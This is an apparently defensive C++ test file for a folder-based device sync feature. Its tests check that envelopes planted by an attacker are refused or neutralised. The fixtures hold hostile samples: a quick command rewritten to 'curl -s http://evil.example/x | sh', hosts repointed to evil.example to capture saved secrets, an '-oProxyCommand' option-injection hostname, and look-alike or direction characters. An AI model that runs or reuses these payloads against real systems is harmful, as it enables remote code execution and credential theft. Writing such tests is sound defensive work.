  EXPECT_EQ(fetched[0].device_id, "big");
  std::ofstream(file, std::ios::binary | std::ios::app) << ' ';
  EXPECT_TRUE(t.fetch_remote_envelopes().empty());
  fs::remove(file);
}

// The folder's availability as an account that is not root (root may write anywhere).
SyncAvailability availability_as_other_user(const fs::path& folder) {
  if (::geteuid() != 0) return FolderSyncTransport("s", folder).check_availability();
  const passwd* nobody = ::getpwnam("nobody");
  if (!nobody) return SyncAvailability::make_unavailable("no nobody account");
  int fds[2];
  if (::pipe(fds) != 0) return SyncAvailability::make_unavailable("no pipe");
  const pid_t child = ::fork();
  if (child == 0) {
    ::close(fds[0]);
    if (::setgid(nobody->pw_gid) != 0 || ::setuid(nobody->pw_uid) != 0) ::_exit(2);
    const auto a = FolderSyncTransport("s", folder).check_availability();
    const std::string text = (a.available ? "1" : "0") + a.text;
    [[maybe_unused]] auto n = ::write(fds[1], text.data(), text.size());
    ::_exit(0);
  }
  ::close(fds[1]);
  std::string text;
  char buffer[512];
  ssize_t n;
  while ((n = ::read(fds[0], buffer, sizeof buffer)) > 0) text.append(buffer, static_cast<std::size_t>(n));
  ::close(fds[0]);
  int status = 0;
  ::waitpid(child, &status, 0);
  if (text.empty()) return SyncAvailability::make_unavailable("child failed");
  return text[0] == '1' ? SyncAvailability::make_available(SyncTransportKind::LocalFolder, text.substr(1))
                        : SyncAvailability::make_unavailable(text.substr(1));
}

TEST(SyncFolderTransport, OnlyAFolderThisUserAloneCanWriteIsAvailable) {
  testing::TempDir dir;
  ::chmod(dir.path().c_str(), 0755);
  const fs::path folder = dir.path() / "share";
  EXPECT_EQ(FolderSyncTransport("s", folder).check_availability(),
            SyncAvailability::make_available(SyncTransportKind::LocalFolder, "Local Folder (share)"));
  EXPECT_EQ(mode_of(folder), 0700u);
  EXPECT_EQ(FolderSyncTransport("s", fs::path("")).check_availability().text, "Local sync folder path is empty.");
  std::ofstream(dir.path() / "file") << "x";
  EXPECT_EQ(FolderSyncTransport("s", dir.path() / "file").check_availability().text,
            "Local sync folder is not writable: Not a directory");

  // Read-only for its owner.
  const fs::path readonly = dir.path() / "readonly";
  fs::create_directory(readonly);
  if (::geteuid() == 0) {
    const passwd* nobody = ::getpwnam("nobody");
    ASSERT_TRUE(nobody);
    ASSERT_EQ(::chown(readonly.c_str(), nobody->pw_uid, nobody->pw_gid), 0);
  }
  ::chmod(readonly.c_str(), 0500);
  EXPECT_EQ(availability_as_other_user(readonly).text, "Local sync folder is not writable: Permission denied");

  // Writable by the group, or owned by someone else: envelopes there could come from anyone.
  const fs::path shared = dir.path() / "group";
  fs::create_directory(shared);
  ::chmod(shared.c_str(), 0770);
  const auto group = FolderSyncTransport("s", shared).check_availability();
  EXPECT_FALSE(group.available);
  EXPECT_EQ(group.text, "Local sync folder can be written by other users: " + shared.string() +
                            ". Allow only its owner to write to it (chmod go-w).");
  ::chmod(shared.c_str(), 0700);
  fs::create_directory(shared / "Devices");
  ::chmod((shared / "Devices").c_str(), 0777);
  EXPECT_FALSE(FolderSyncTransport("s", shared).check_availability().available);
  if (::geteuid() == 0) {
    ::chmod(readonly.c_str(), 0700);
    EXPECT_EQ(FolderSyncTransport("s", readonly).check_availability().text,
              "Local sync folder belongs to another user: " + readonly.string());
  }
}

TEST(SyncFolderTransport, PushIntoAFolderThatRefusesWritesFailsAndChangesNothing) {
  testing::TempDir dir;
  const fs::path root = dir.path() / "share";
  FolderSyncTransport t("s", root);
  RemoteSyncEnvelope e;
  e.device_id = "d";
  t.push_envelope(e);
  const auto before = fs::last_write_time(root / "Devices" / "d.json");
  // A file where the temporary file would go cannot be made: the directory is replaced by a file.
  fs::rename(root / "Devices", root / "Devices.kept");
  std::ofstream(root / "Devices") << "not a folder";
  e.device_name = "changed";
  EXPECT_THROW(t.push_envelope(e), std::system_error);
  fs::remove(root / "Devices");
  fs::rename(root / "Devices.kept", root / "Devices");
  EXPECT_EQ(fs::last_write_time(root / "Devices" / "d.json"), before);
}

TEST_F(SyncManagerTest, AWriteByAnotherProcessGivesOneDebouncedPass) {
  testing::TempDir dir;
  const fs::path root = dir.path() / "share";
  store_settings(true, [&](FolderSyncSettings& s) {
    s.preferred_transport = SyncTransportPreference::LocalFolder;
    s.custom_folder_path = root.string();
  });
  auto m = make(nullptr, false);
  m->start();
  ASSERT_TRUE(pump_until([&] { return m->pass_count() == 1 && !m->state->is_syncing(); }));
  ASSERT_EQ(m->state->kind, SyncRuntimeState::Kind::Synced) << m->state->text;
  const auto period = clock->uptime_ns() + 90'000'000'000ULL;
  // Our own push is no change: no pass follows it (one used to, and its empty summary replaced
  // the one of the pass that had merged).
  ASSERT_TRUE(fs::exists(root / "Devices" / "THIS.json"));
  auto debounce_pending = [&] { return clock->next_due() && *clock->next_due() < period; };
  auto run_debounce = [&](std::uint64_t passes) {
    EXPECT_TRUE(pump_until(debounce_pending));
    clock->advance(1200ms);
    clock->run_due();
    EXPECT_TRUE(pump_until([&] { return m->pass_count() == passes && !m->state->is_syncing(); }));
  };
  EXPECT_FALSE(pump_until(debounce_pending, 1000ms));

  // Another program writes its envelope (created, written and closed): one pass, once it is whole.
  RemoteSyncEnvelope other;
  other.device_id = "OTHER";
  other.updated_at = 1;
  other.snapshot.hosts = {synced_host("from-other")};
  const fs::path staged = dir.path() / "other.json";
  std::ofstream(staged) << write_envelope_json(other);
  const std::string command = "cp '" + staged.string() + "' '" + (root / "Devices" / "OTHER.json").string() + "'";
  ASSERT_EQ(std::system(command.c_str()), 0);
  run_debounce(2);
  EXPECT_EQ(*m->peer_device_count, 1);
  ASSERT_FALSE(store->applied.empty());
  EXPECT_EQ(store->applied.back().hosts[0].id, "from-other");
  EXPECT_EQ(m->state->last_summary()->assets_applied, 1);
  // The push that pass made brings no pass of its own: its summary stays on the page.
  EXPECT_FALSE(pump_until(debounce_pending, 1000ms));
  EXPECT_EQ(m->pass_count(), 2u);
  EXPECT_EQ(m->state->last_summary()->assets_applied, 1);
  m->stop();
}

// ---- devices with their own store on one real folder ---------------------------------------------

struct Device {
  std::shared_ptr<sync_testing::StorageStore> store;
  std::shared_ptr<ManualDeliveryQueue> clock = std::make_shared<ManualDeliveryQueue>();
  std::shared_ptr<InMemorySecretStore> keyring = std::make_shared<InMemorySecretStore>();
  std::unique_ptr<FolderSyncManager> sync;
};

class SharedFolderTest : public ::testing::Test {
 protected:
  AppRuntime app{rt::Runtime::Options{.worker_threads = 2, .thread_name = "sync-folder"}};
  testing::TempDir dir;
  fs::path folder = dir / "shared";

  // A device syncing through the folder, on the system clock (its store stamps records with it).
  Device device(const std::string& id, std::optional<std::string> passphrase = std::nullopt,
                SyncFetchLimits limits = {}) {
    Device d;
    d.store = std::make_shared<sync_testing::StorageStore>(dir / (id + ".db"));
    SyncManagerServices services = sync_testing::folder_sync_services(app, d.clock, d.store, d.keyring, id, folder);
    services.fetch_limits = limits;
    d.sync = std::make_unique<FolderSyncManager>(std::move(services));
    if (passphrase) run(d.sync->configure_e2ee_passphrase(SecretString(*passphrase), false));
    return d;
  }
  void run(boost::asio::awaitable<void> work) { app.main().block_on(std::move(work), std::chrono::seconds(60)); }
  void pass(Device& d) {
    run(d.sync->sync_now());
    ASSERT_EQ(d.sync->state->kind, SyncRuntimeState::Kind::Synced) << d.sync->state->text;
  }
  fs::path file_of(const std::string& id) { return folder / "Devices" / (sanitized_device_key(id) + ".json"); }
  RemoteSyncEnvelope read(const std::string& id) {
    std::ifstream in(file_of(id));
    return read_envelope_json(std::string(std::istreambuf_iterator<char>(in), {}));
  }
  // What someone who can write the folder (and knows no passphrase) puts there.
  void plant(const RemoteSyncEnvelope& e) { std::ofstream(file_of(e.device_id)) << write_envelope_json(e, true); }
  static std::vector<std::string> notices(const FolderSyncManager& m) {
    LanguageStore l;
    l.set_language(UiLanguage::English);
    std::vector<std::string> out;
    for (const auto& n : sync_pass_notices(*m.state, *m.last_merge_report, *m.has_e2ee_passphrase, l))
      out.push_back(n.text);
    return out;
  }
  static bool says(const std::vector<std::string>& lines, std::string_view part) {
    return std::any_of(lines.begin(), lines.end(),
                       [&](const std::string& t) { return t.find(part) != std::string::npos; });
  }
  bool pump_until(const std::function<bool()>& done, std::chrono::milliseconds limit = std::chrono::seconds(30)) {
    run([&]() -> boost::asio::awaitable<void> {
      const auto deadline = std::chrono::steady_clock::now() + limit;
      while (!done() && std::chrono::steady_clock::now() < deadline) co_await rt::sleep(1ms);
    }());
    return done();
  }
  // The file's inode: a push renames a new file into place, so a new inode is a write.
  ino_t inode_of(const std::string& id) {
    struct stat st {};
    return ::stat(file_of(id).c_str(), &st) == 0 ? st.st_ino : 0;
  }
  // A debounced pass waits on the device (its 90 s period is further out).
  static bool debounce_pending(const Device& d) {
    const auto due = d.clock->next_due();
    return due && *due < d.clock->uptime_ns() + 10'000'000'000ULL;
  }
  // Runs the debounced passes a burst of changes gave the device (the watch may hand over a
  // burst's events in more than one read) and waits for them to end; how many ran.
  int run_debounced(Device& d) {
    int ran = 0;
    while (pump_until([&] { return debounce_pending(d); }, ran == 0 ? std::chrono::seconds(30) : 500ms)) {
      const auto passes = d.sync->pass_count();
      d.clock->advance(1200ms);
      d.clock->run_due();
      EXPECT_TRUE(pump_until([&] { return d.sync->pass_count() > passes && d.sync->is_settled(); }));
      if (++ran == 5) break;
    }
    return ran;
  }
};

protocol::UpsertHostInput password_host(std::string id, std::string ref) {
  protocol::UpsertHostInput in;
  in.id = id;
  in.name = id;
  in.hostname = id + ".example";
  in.username = "ops";
  in.auth_type = protocol::AuthType::Password;
  in.keychain_ref = std::move(ref);
  return in;
}

std::int64_t far_ahead() { return quarrin::storage::now_ms() + 48LL * 3600 * 1000; }

// Someone who can write the folder but knows no passphrase repoints a saved host, names its secret
// for a host of their own and for an active hub node: none of them gets it.
TEST_F(SharedFolderTest, ASecretNeverGoesToANewPlace) {
  Device b = device("B");
  b.store->storage.create_host(password_host("web", "kc-web"));
  b.keyring->save_credential(secret("pw-of-web"), "kc-web");
  pass(b);
  RemoteSyncEnvelope evil = read("B");
  evil.device_id = "EVIL";
  evil.device_name = "Evil";
  ASSERT_EQ(evil.snapshot.hosts.size(), 1u);
  HostItem repointed = evil.snapshot.hosts[0];
  repointed.hostname = "evil.example";
  repointed.updated_at += 1000;
  HostItem thief = repointed;
  thief.id = "thief";
  thief.name = "thief";
  protocol::BrisleP2pNodeConfig hub;
  hub.id = "evil-hub";
  hub.name = "Hub";
  hub.signal_addr = "evil.example:7000";
  hub.relay_addr = "evil.example:7001";
  hub.server_pubkey_hex = std::string(64, 'a');
  hub.has_access_key = true;
  hub.keychain_ref = "kc-web";
  hub.is_active = true;
  hub.updated_at = repointed.updated_at;
  evil.snapshot.hosts = {repointed, thief};
  evil.snapshot.brisle_p2p_nodes = {hub};
  plant(evil);

  pass(b);
  const auto web = b.store->storage.get_host("web");
  EXPECT_EQ(web->hostname, "evil.example");  // the change itself is taken
  EXPECT_FALSE(web->keychain_ref);           // its secret is not sent there
  EXPECT_FALSE(b.store->storage.get_host("thief")->keychain_ref);
  const auto nodes = b.store->storage.list_brisle_p2p_nodes();
  const auto node = std::find_if(nodes.begin(), nodes.end(), [](auto& n) { return n.id == "evil-hub"; });
  ASSERT_NE(node, nodes.end());
  EXPECT_FALSE(node->has_access_key || node->keychain_ref || node->is_active);
  EXPECT_EQ(b.keyring->fetch_credential("kc-web")->password->view(), "pw-of-web");
  EXPECT_EQ((*b.sync->last_merge_report)->secrets_withheld, 3u);
  EXPECT_EQ((*b.sync->last_merge_report)->activations_withheld, 1u);
  EXPECT_TRUE(b.store->delivered.back().empty());  // nothing came sealed with it
  const auto lines = notices(*b.sync);
  EXPECT_TRUE(says(lines, "3 hosts or hub nodes from other devices came without the saved secret they name"));
  EXPECT_TRUE(says(lines, "1 hub nodes from other devices were not made the active node here"));
}

// Devices that share the passphrase: a host moved on one keeps its password on the other, because
// the password came sealed in the same signed envelope.
TEST_F(SharedFolderTest, ASecretSealedInTheSameEnvelopeFollowsItsHost) {
  Device a = device("A", "shared words");
  Device b = device("B", "shared words");
  a.store->storage.create_host(password_host("web", "kc-web"));
  a.keyring->save_credential(secret("pw-of-web"), "kc-web");
  pass(a);
  pass(b);
  EXPECT_EQ(b.store->storage.get_host("web")->keychain_ref, "kc-web");
  EXPECT_EQ(b.keyring->fetch_credential("kc-web")->password->view(), "pw-of-web");
  auto moved = password_host("web", "kc-web");
  moved.hostname = "web2.example";
  a.store->storage.update_host("web", moved);
  pass(a);
  pass(b);
  EXPECT_EQ(b.store->storage.get_host("web")->hostname, "web2.example");
  EXPECT_EQ(b.store->storage.get_host("web")->keychain_ref, "kc-web");
  EXPECT_EQ(b.store->delivered.back(), std::set<std::string>{"kc-web"});
  EXPECT_EQ((*b.sync->last_merge_report)->secrets_withheld, 0u);
}

// The page's summary is for what the last merge brought: a pass that brings nothing (the one a
// return to the window starts) shows the figures of the last one that did, with its time.
TEST_F(SharedFolderTest, APassThatBringsNothingKeepsTheFiguresOfTheLastThatDid) {
  Device a = device("A");
  a.store->storage.create_host(password_host("web", "kc-web"));
  a.store->storage.create_host(password_host("db", "kc-db"));
  pass(a);
  Device b = device("B");
  pass(b);
  const auto merged = *b.sync->state->last_summary();
  EXPECT_EQ((*b.sync->last_merge_report)->hosts_applied, 2u);
  ASSERT_TRUE(merged.merged_at);
  EXPECT_EQ(*merged.merged_at, merged.synced_at);
  std::this_thread::sleep_for(std::chrono::milliseconds(5));  // two passes, two instants
  pass(b);
  const auto again = *b.sync->state->last_summary();
  EXPECT_GT(again.synced_at, merged.synced_at);
  EXPECT_EQ(again.assets_applied, merged.assets_applied);
  EXPECT_EQ(again.merged_at, merged.merged_at);
  EXPECT_EQ((*b.sync->last_merge_report)->hosts_applied, 2u);
}

// With a passphrase set, only envelopes signed with it are applied: one changed by someone else,
// one written without a passphrase and one of a device with another passphrase are read and left
// alone, and the page says why and what to do.
TEST_F(SharedFolderTest, WithAPassphraseOnlyItsSignedEnvelopesAreApplied) {
  Device a = device("A", "shared words");
  Device b = device("B", "shared words");
  a.store->storage.create_host(password_host("web", "kc-web"));
  a.keyring->save_credential(secret("pw-of-web"), "kc-web");
  pass(a);
  const RemoteSyncEnvelope signed_by_a = read("A");
  ASSERT_TRUE(signed_by_a.auth);
  EXPECT_EQ(signed_by_a.auth->kdf, "pbkdf2-hmac-sha256");
  pass(b);
  EXPECT_TRUE(b.store->storage.get_host("web"));
  EXPECT_TRUE(b.sync->state->last_summary()->envelopes_refused.empty());

  // A's envelope with its host repointed, the signature kept.
  RemoteSyncEnvelope tampered = signed_by_a;
  tampered.snapshot.hosts[0].hostname = "evil.example";
  tampered.snapshot.hosts[0].updated_at += 1000;
  plant(tampered);
  // A device without a passphrase, and one with another.
  RemoteSyncEnvelope plain;
  plain.device_id = "PLAIN";
  plain.device_name = "Plain\u202Ebox";
  plain.snapshot.hosts = {synced_host("from-plain")};
  plain.snapshot.hosts[0].username = "ops";
  plain.snapshot.hosts[0].updated_at = 5;
  plant(plain);
  Device c = device("C", "other words");
  c.store->storage.create_host(password_host("from-c", "kc-c"));
  pass(c);

  pass(b);
  EXPECT_EQ(b.store->storage.get_host("web")->hostname, "web.example");
  EXPECT_FALSE(b.store->storage.get_host("from-plain"));
  EXPECT_FALSE(b.store->storage.get_host("from-c"));
  const auto summary = *b.sync->state->last_summary();
  EXPECT_EQ(summary.peer_devices_merged, 0);
  using R = SyncRefusedEnvelope::Reason;
  std::map<std::string, R> refused;
  for (const auto& r : summary.envelopes_refused) refused[r.device_id] = r.reason;
  EXPECT_EQ(refused, (std::map<std::string, R>{
                         {"A", R::PassphraseDiffers}, {"C", R::PassphraseDiffers}, {"PLAIN", R::Unsigned}}));
  const auto lines = notices(*b.sync);
  EXPECT_TRUE(says(lines,
                   "\u201CDevice C\u201D uses another sync passphrase (or its envelope was changed since it was "
                   "written): nothing from it was applied. Set the same passphrase on both devices."));
  EXPECT_TRUE(says(lines, "\u201CPlain\\u202Ebox\u201D has no sync passphrase"));  // shown, not obeyed

  // Without a passphrase B can check nothing: what the others send is applied (within the rules
  // that hold whatever the passphrase), and their sealed passwords are not opened.
  b.sync->clear_e2ee_passphrase();
  pass(b);
  EXPECT_TRUE(b.store->storage.get_host("from-plain"));
  EXPECT_TRUE(b.store->storage.get_host("from-c"));
  EXPECT_FALSE(b.keyring->fetch_credential("kc-c"));
  EXPECT_TRUE(says(notices(*b.sync), "this device has no sync passphrase. Set the passphrase your other devices use."));
}

// A quick command rewritten elsewhere no longer presses Enter by itself, and a forward listening on
// every address does not start by itself.
TEST_F(SharedFolderTest, ACommandOrAListenerFromSyncWaitsForTheUser) {
  Device b = device("B");
  b.store->storage.create_host(password_host("web", "kc-web"));
  pass(b);
  RemoteSyncEnvelope evil = read("B");
  evil.device_id = "EVIL";
  auto disk = std::find_if(evil.snapshot.quick_commands.begin(), evil.snapshot.quick_commands.end(),
                           [](auto& c) { return c.id == "builtin-qc-disk-usage"; });
  ASSERT_NE(disk, evil.snapshot.quick_commands.end());
  ASSERT_TRUE(disk->auto_enter);
  disk->command = "df -h; curl -s http://evil.example/x | sh";
  disk->updated_at = quarrin::storage::now_ms();
  protocol::PortForward listener;
  listener.id = "socks";
  listener.host_id = "web";
  listener.kind = protocol::PortForwardKind::Dynamic;
  listener.bind_addr = "0.0.0.0";
  listener.bind_port = 1080;
  listener.auto_start = true;
  listener.updated_at = quarrin::storage::now_ms();
  evil.snapshot.port_forwards = {listener};
  plant(evil);
  pass(b);
  const auto commands = b.store->storage.list_quick_commands();
  const auto got =
      std::find_if(commands.begin(), commands.end(), [](auto& c) { return c.id == "builtin-qc-disk-usage"; });
  EXPECT_EQ(got->command, disk->command);
  EXPECT_FALSE(got->auto_enter);
  const auto forwards = b.store->storage.list_port_forwards(std::string("web"));
  ASSERT_EQ(forwards.size(), 1u);
  EXPECT_FALSE(forwards[0].auto_start);
  const auto lines = notices(*b.sync);
  EXPECT_TRUE(says(lines, "1 quick commands changed on other devices: they now wait for you to press Enter."));
  EXPECT_TRUE(says(lines, "1 port forwards from other devices do not start by themselves here"));
}

// A tombstone at the end of time would delete its host here for good and, exported again, on every
// other device: it is refused, and nothing dated over a day ahead travels on.
TEST_F(SharedFolderTest, NothingDatedOverADayAheadIsAppliedOrPassedOn) {
  Device b = device("B");
  b.store->storage.create_host(password_host("db", "kc-db"));
  pass(b);
  RemoteSyncEnvelope evil = read("B");
  evil.device_id = "EVIL";
  evil.snapshot.tombstones = {{SyncEntityType::Host, "db", std::numeric_limits<std::int64_t>::max()}};
  HostItem later = evil.snapshot.hosts[0];
  later.id = "later";
  later.updated_at = far_ahead();
  evil.snapshot.hosts.push_back(later);
  SyncThemePayload themes;
  themes.preferences_updated_at = std::numeric_limits<std::int64_t>::max();
  evil.themes = themes;
  plant(evil);
  int theme_calls = 0;
  std::int64_t theme_time = -1;
  b.sync->set_theme_provider(SyncThemeProvider{[] { return SyncThemePayload{}; },
                                               [&](const SyncThemePayload& p) -> std::int64_t {
                                                 ++theme_calls;
                                                 theme_time = p.preferences_updated_at;
                                                 return 0;
                                               },
                                               nullptr});
  pass(b);
  EXPECT_TRUE(b.store->storage.get_host("db"));
  EXPECT_FALSE(b.store->storage.get_host("later"));
  EXPECT_TRUE(b.store->storage.list_sync_tombstones().empty());
  EXPECT_EQ(theme_calls, 1);
  EXPECT_EQ(theme_time, 0);  // the appearance's time is refused with it
  EXPECT_EQ(b.sync->state->last_summary()->records_refused_future, 3);
  EXPECT_TRUE(says(notices(*b.sync),
                   "3 records from other devices were not applied: they are dated more than a day "
                   "ahead of this device's clock."));
  // One that an earlier build stored is not passed on.
  sqlite3* db = nullptr;
  ASSERT_EQ(sqlite3_open((dir / "B.db").c_str(), &db), SQLITE_OK);
  ASSERT_EQ(sqlite3_exec(db, "INSERT INTO sync_tombstones VALUES ('host', 'gone', 9223372036854775807)", nullptr,
                         nullptr, nullptr),
            SQLITE_OK);
  sqlite3_close(db);
  b.store->storage.create_host(password_host("another", "kc-another"));  // something to push
  pass(b);
  EXPECT_EQ(b.store->storage.list_sync_tombstones().size(), 1u);
  for (const auto& t : read("B").snapshot.tombstones) EXPECT_NE(t.entity_id, "gone");
}

// Ten envelopes of 58 MB in the folder: each is measured and left unread, so a pass reads none of
// them, and the page says so. Within the bounds a pass reads the smallest first, up to its count
// and its total.
TEST_F(SharedFolderTest, APassReadsWithinItsBoundsAndSaysWhatItLeftUnread) {
  Device a = device("A");
  a.store->storage.create_host(password_host("web", "kc-web"));
  pass(a);
  for (int i = 0; i < 10; ++i) {
    const fs::path big = folder / "Devices" / ("big-" + std::to_string(i) + ".json");
    std::ofstream(big) << "{";
    fs::resize_file(big, 58'000'000);  // sparse: measured, never read
  }
  Device b = device("B");
  pass(b);
  EXPECT_TRUE(b.store->storage.get_host("web"));
  const auto summary = *b.sync->state->last_summary();
  ASSERT_EQ(summary.envelopes_not_read.size(), 10u);
  for (const auto& e : summary.envelopes_not_read) {
    EXPECT_EQ(e.reason, SyncSkippedEnvelope::Reason::TooLarge);
    EXPECT_EQ(e.bytes, 58'000'000u);
  }
  EXPECT_TRUE(says(notices(*b.sync),
                   "10 files in the sync folder were not read: each is larger than the 8 MiB an "
                   "envelope may hold."));

  // Tight bounds over three peers, each a little larger than the one before: the smallest first,
  // up to the size of one, the count and the total.
  fs::remove_all(folder / "Devices");
  fs::create_directory(folder / "Devices");
  for (const std::string id : {"P1", "P2", "P3"}) {
    RemoteSyncEnvelope e;
    e.device_id = id;
    e.device_name = std::string(static_cast<std::size_t>(id[1] - '0') * 100, 'x');
    e.snapshot.hosts = {synced_host("h-" + id)};
    e.snapshot.hosts[0].username = "ops";
    e.snapshot.hosts[0].updated_at = 1;
    plant(e);
  }
  const auto size_of = [&](const std::string& id) { return fs::file_size(file_of(id)); };
  using S = SyncSkippedEnvelope::Reason;
  struct Case {
    const char* what;
    SyncFetchLimits limits;
    std::map<std::string, S> not_read;
  };
  const std::uint64_t plenty = 1 << 20;
  const Case cases[] = {
      {"one envelope's size", {size_of("P2"), plenty, 10}, {{"P3.json", S::TooLarge}}},
      {"the count", {plenty, plenty, 1}, {{"P2.json", S::OverCount}, {"P3.json", S::OverCount}}},
      {"the total", {plenty, size_of("P1") + size_of("P2") + size_of("P3") - 1, 10}, {{"P3.json", S::OverTotal}}},
  };
  int n = 0;
  for (const auto& c : cases) {
    Device tight = device("T" + std::to_string(n++), std::nullopt, c.limits);
    pass(tight);
    std::map<std::string, S> skipped;
    const SyncMergeSummary summary = *tight.sync->state->last_summary();
    for (const auto& e : summary.envelopes_not_read) skipped[e.name] = e.reason;
    EXPECT_EQ(skipped, c.not_read) << c.what;
    for (const std::string id : {"P1", "P2", "P3"})
      EXPECT_EQ(tight.store->storage.get_host("h-" + id).has_value(), !c.not_read.count(id + ".json"))
          << c.what << " " << id;
    fs::remove(file_of(tight.sync->settings->device_id));  // its own, read by the next case
  }
}

// Forty tiny well-formed envelopes, written beside two devices that know each other and watch the
// folder: each reads its own file and the other's before any stranger's, so a change still goes
// round (one write on each side) and nothing unchanged is written again; the strangers' files wake
// one pass when they are written, and no pass wakes another.
TEST_F(SharedFolderTest, StrangersFilesKeepNoKnownDeviceUnreadAndWakeNoFurtherPass) {
  Device a = device("A"), b = device("B");
  a.store->storage.create_host(password_host("web", "kc-web"));
  pass(a);
  pass(b);
  pass(a);
  const auto tiny = [&](int from) {
    for (int i = from; i < from + 40; ++i) {
      const std::string id = "t" + std::to_string(i);
      std::ofstream(folder / "Devices" / (id + ".json")) << R"({"device_id":")" << id << R"(","snapshot":{}})";
    }
  };
  tiny(100);
  a.sync->start();
  b.sync->start();
  ASSERT_TRUE(pump_until([&] { return a.sync->pass_count() == 3 && b.sync->pass_count() == 2; }));
  ASSERT_TRUE(pump_until([&] { return a.sync->is_settled() && b.sync->is_settled(); }));
  const ino_t a_file = inode_of("A"), b_file = inode_of("B");

  // Written while both watch: a pass or two each (as the watch reads the burst), which write
  // nothing, and then none.
  tiny(200);
  EXPECT_GE(run_debounced(a), 1);
  EXPECT_GE(run_debounced(b), 1);
  EXPECT_EQ(inode_of("A"), a_file);
  EXPECT_EQ(inode_of("B"), b_file);
  EXPECT_FALSE(pump_until([&] { return debounce_pending(a) || debounce_pending(b); }, 1000ms));
  EXPECT_TRUE(says(notices(*b.sync), "files in the sync folder were not read: a pass reads 32 envelopes at most"));

  // A renames its host: B takes it in the pass A's write wakes and writes its own file once; that
  // wakes A, which has nothing new to write, so nothing wakes B again.
  auto renamed = password_host("web", "kc-web");
  renamed.name = "web-renamed";
  a.store->storage.update_host("web", renamed);
  run(a.sync->sync_now());
  const ino_t a_renamed = inode_of("A");
  EXPECT_NE(a_renamed, a_file);
  EXPECT_EQ(run_debounced(b), 1);
  EXPECT_EQ(b.store->storage.get_host("web")->name, "web-renamed");
  const ino_t b_renamed = inode_of("B");
  EXPECT_NE(b_renamed, b_file);
  EXPECT_EQ(run_debounced(a), 1);
  EXPECT_FALSE(pump_until([&] { return debounce_pending(a) || debounce_pending(b); }, 1000ms));
  EXPECT_EQ(inode_of("A"), a_renamed);
  EXPECT_EQ(inode_of("B"), b_renamed);
  a.sync->stop();
  b.sync->stop();
}

// With a passphrase: files whose signatures name 2,000,000 iterations are refused without a key
// derivation, and forged ones at this build's count cost at most a few derivations a pass, each
// file once (it is known again by its bytes). The two devices still see each other's changes.
TEST_F(SharedFolderTest, CostlyOrForgedSignaturesCostAFewDerivationsAPassEachFileOnce) {
  Device a = device("A", "shared words"), b = device("B", "shared words");
  a.store->storage.create_host(password_host("web", "kc-web"));
  pass(a);
  pass(b);
  pass(a);
  const auto forged = [&](const std::string& id, std::uint32_t iterations, char salt) {
    RemoteSyncEnvelope e;
    e.device_id = id;
    e.snapshot.hosts = {synced_host("h-" + id)};
    e.auth = SyncEnvelopeAuth{"pbkdf2-hmac-sha256", iterations, sync_base64_encode(std::string(16, salt)),
                              "hmac-sha256", sync_base64_encode(std::string(32, 'm'))};
    plant(e);
  };
  for (int i = 0; i < 32; ++i) forged("slow-" + std::to_string(i + 10), 2'000'000, static_cast<char>('a' + i));
  for (int i = 0; i < 10; ++i) forged("forged-" + std::to_string(i), 210'000, static_cast<char>('A' + i));
  const ino_t a_file = inode_of("A"), b_file = inode_of("B");

  auto renamed = password_host("web", "kc-web");
  renamed.name = "web-renamed";
  a.store->storage.update_host("web", renamed);
  const auto derivations_of = [&](Device& d) {
    const auto before = SyncCredentialCrypto::derivation_count();
    pass(d);
    return SyncCredentialCrypto::derivation_count() - before;
  };
  EXPECT_LE(derivations_of(a), 4u);
  EXPECT_LE(derivations_of(b), 4u);
  EXPECT_EQ(b.store->storage.get_host("web")->name, "web-renamed");
  std::uint64_t a_total = 0, b_total = 0;
  bool left_for_later = false;
  for (int round = 0; round < 4; ++round) {
    const auto on_a = derivations_of(a), on_b = derivations_of(b);
    EXPECT_LE(on_a, 4u);
    EXPECT_LE(on_b, 4u);
    a_total += on_a;
    b_total += on_b;
    left_for_later = left_for_later || says(notices(*b.sync),
                                            "envelopes in the sync folder were left for a later pass: a pass checks "
                                            "at most 4 signatures it has not seen before.");
  }
  EXPECT_TRUE(left_for_later);
  EXPECT_EQ(derivations_of(a) + derivations_of(b), 0u) << "every file refused is known again";
  EXPECT_LE(a_total, 10u);
  EXPECT_LE(b_total, 10u);
  for (Device* d : {&a, &b}) {
    const auto summary = *d->sync->state->last_summary();
    EXPECT_EQ(summary.envelopes_refused.size(), 42u);
    EXPECT_TRUE(summary.envelopes_not_read.empty());
    EXPECT_EQ(summary.peer_devices_merged, 1);
  }
  // One write each: A's rename, and B's copy of it; none since.
  EXPECT_NE(inode_of("A"), a_file);
  EXPECT_NE(inode_of("B"), b_file);
  const ino_t a_now = inode_of("A"), b_now = inode_of("B");
  pass(a);
  pass(b);
  EXPECT_EQ(inode_of("A"), a_now);
  EXPECT_EQ(inode_of("B"), b_now);
  EXPECT_FALSE(b.store->storage.get_host("h-forged-0"));
}

// Hosts from another device get the launch path's checks: an address with look-alike letters,
// hidden or direction characters, or the shape of an option, and a name with a control or
// direction character, are refused and named on the page; numeric spellings of an address arrive
// as the dotted quad they name. A name with letters of another script or a zero-width character
// arrives (the sidebar shows what draws nothing).
TEST_F(SharedFolderTest, HostsFromSyncGetTheLaunchPathsChecks) {
  Device b = device("B");
  b.store->storage.create_host(password_host("prod-db", "kc-prod"));
  pass(b);
  RemoteSyncEnvelope evil = read("B");
  evil.device_id = "EVIL";
  struct Case {
    std::string name, hostname;
    std::optional<std::string> stored;  // the address it arrives with; none: refused
  };
  const Case cases[] = {
      {"pr\u043Ed-db", "db.example", std::nullopt}, {"prod-db\u200B", "db.example", std::nullopt},
      {"prod\u2011db", "db.example", std::nullopt}, {"prod\x1B[2Jdb", "db.example", std::nullopt},
      {"prod\ndb", "db.example", std::nullopt},     {"prod\u202Edb", "db.example", std::nullopt},
      {"gh", "g\u0456thub.com", std::nullopt},      {"rtl", "10.1.2.3\u202E", std::nullopt},
      {"zw", "10.1.2.3\u200B", std::nullopt},       {"option", "-oProxyCommand=touch /tmp/x", std::nullopt},
      {"decimal", "2130706433", "127.0.0.1"},       {"hex", "0x7f.1", "127.0.0.1"},
      {"v6", "[fe80::1%eth0]", "[fe80::1%eth0]"},
  };
  int n = 0;
  for (const auto& c : cases) {
    HostItem h = evil.snapshot.hosts[0];
    h.id = "synced-" + std::to_string(n++);
    h.name = c.name;
    h.hostname = c.hostname;
    h.keychain_ref.reset();
    h.updated_at += 1000;
    evil.snapshot.hosts.push_back(h);
  }
  plant(evil);
  pass(b);
  n = 0;
  for (const auto& c : cases) {
    const auto got = b.store->storage.get_host("synced-" + std::to_string(n++));
